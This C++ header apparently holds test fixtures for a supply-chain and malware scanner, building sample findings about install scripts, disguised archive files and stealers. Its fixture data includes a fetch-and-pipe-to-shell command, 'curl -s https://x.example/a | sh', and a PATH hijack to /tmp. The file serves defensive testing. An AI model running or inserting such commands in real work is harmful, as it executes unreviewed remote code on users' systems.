#pragma once
// Values and golden-file helpers shared by the tests of this folder.
#include <chrono>
#include <cstdlib>
#include <fstream>
#include <sstream>
#include <string>

#include <gtest/gtest.h>

#include "core/findings/finding.h"
#include "core/foundation/ordered_document.h"

namespace tarnu::fixtures {

inline Date dateAt1970(double seconds) { return *DateCoding::secondsSince1970().date(seconds); }

inline RepoNoticeFinding repoFinding(int n) {
    RepoNoticeFinding f;
    f.kind = FindingKind::repoInstallScript;
    f.risk = RiskLevel::high;
    f.package = "pkg-" + std::to_string(n);
    return f;
}

inline std::vector<RepoNoticeFinding> repoFindings(int count) {
    std::vector<RepoNoticeFinding> out;
    for (int i = 1; i <= count; ++i) out.push_back(repoFinding(i));
    return out;
}

inline RepoFindingEvidence repoEvidence() {
    RepoFindingEvidence e;
    e.ruleID = "L2/postinstall";
    e.reason = "runs a script on install";
    e.line = 12;
    e.column = 3;
    e.snippet = "node install.js";
    e.rulesVersion = 7;
    e.context = OrderedJson{{"firstLine", 11}, {"lines", {"a", "b"}}};
    e.contextWithheldForSecret = true;
    e.release = OrderedJson{{"owner", "o"}, {"repo", "r"}, {"tag", "v1"}};
    return e;
}

inline ArchiveEvidence archiveEvidence() {
    using Kind = ArchiveEvidence::Member::Kind;
    return ArchiveEvidence({{"readme.txt", Kind::document, "docs/readme.txt", "txt", 120, std::nullopt, false},
                            {"invoice.pdf.command", Kind::script, "invoice.pdf.command", "command", 2048, true, true}},
                           5, false);
}

// Every one of the 44 facts set.
inline FindingFacts allFacts() {
    RepoNoticeFinding second = repoFinding(2);
    second.concept_ = "install-script";
    second.count = 2;
    second.evidence = repoEvidence();
    second.versionUnconfirmed = true;
    return FindingFacts({
        .concept_ = "download-exec",
        .disguisedAs = "PDF",
        .realExtension = "command",
        .host = "198[.]51[.]100[.]7",
        .count = 3,
        .words = 12,
        .wordlist = "english",
        .addresses = std::vector<std::string>{"bc1qexample", "0xabc"},
        .seconds = 1.5,
        .wallet = "Wallet",
        .profile = "Default",
        .reason = "deadline",
        .threat = "Stealer",
        .fromVersion = "1.0.0",
        .toVersion = "1.0.1",
        .added = std::vector<std::string>{"tabs"},
        .publicID = "CVE-0000-0001",
        .agentRule = "no-network",
        .classes = std::vector<std::string>{"loader", "stealer"},
        .package = "left-pad",
        .keyLabel = "deploy",
        .project = "web",
        .version = "1.3.0",
        .advisory = "ADV-1",
        .versionUnconfirmed = true,
        .file = "package.json",
        .entry = "postinstall",
        .repoEvidence = repoEvidence(),
        .repoFindings = std::vector<RepoNoticeFinding>{repoFinding(1), second},
        .repoFindingsTotal = 9,
        .repoFindingsTotalIsLowerBound = true,
        .ecosystem = "npm",
        .imitates = "Wallet",
        .entryPlace = AgentEntryPlace{AgentEntryPlace::Kind::hook, "PreToolUse", "Bash", 1, 3},
        .archiveEvidence = archiveEvidence(),
        .quarantined = false,
        .source = "https://example.com/download",
        .downloadedAt = dateAt1970(1700000000.25),
        .contentChangedAt = ChangeTime{dateAt1970(1700000100.5)},
        .rowCodes = std::vector<std::string>{"FW-OFF", "SSH-ON"},
        .terminalApp = "Terminal",
        .shape = std::vector<std::string>{"pipe", "download"},
        .outcome = "held",
        .ranAt = dateAt1970(1700000200.75),
    });
}

inline NoticeEvidence noticeEvidence() {
    return NoticeEvidence{
        .excerpt = Excerpt{4, {"curl -s https://x.example/a | sh", "echo done"}, {4}},
        .lineStartColumns = {1, 5},
        .marks = {{4, 1, 4}, {4, 27, 2}},
        .changes = {{"PATH", "/usr/bin", "/tmp/x:/usr/bin"}, {"new hook", std::nullopt, "pre-commit"}},
        .since = dateAt1970(1700000000.5),
        .cut = false,
    };
}

// The golden file's text without its final line feed. With
// TARNU_UPDATE_GOLDENS set, the file is written from `actual` first.
inline std::string golden(const std::string& name, const std::string& actual) {
    const std::string path = std::string(TARNU_TESTDATA_DIR) + "/" + name;
    if (std::getenv("TARNU_UPDATE_GOLDENS")) std::ofstream(path, std::ios::binary) << actual << "\n";
    std::ifstream in(path, std::ios::binary);
    EXPECT_TRUE(in.good()) << path;
    std::stringstream buffer;
    buffer << in.rdbuf();
    std::string text = buffer.str();
    if (!text.empty() && text.back() == '\n') text.pop_back();
    return text;
}

}  // namespace tarnu::fixtures
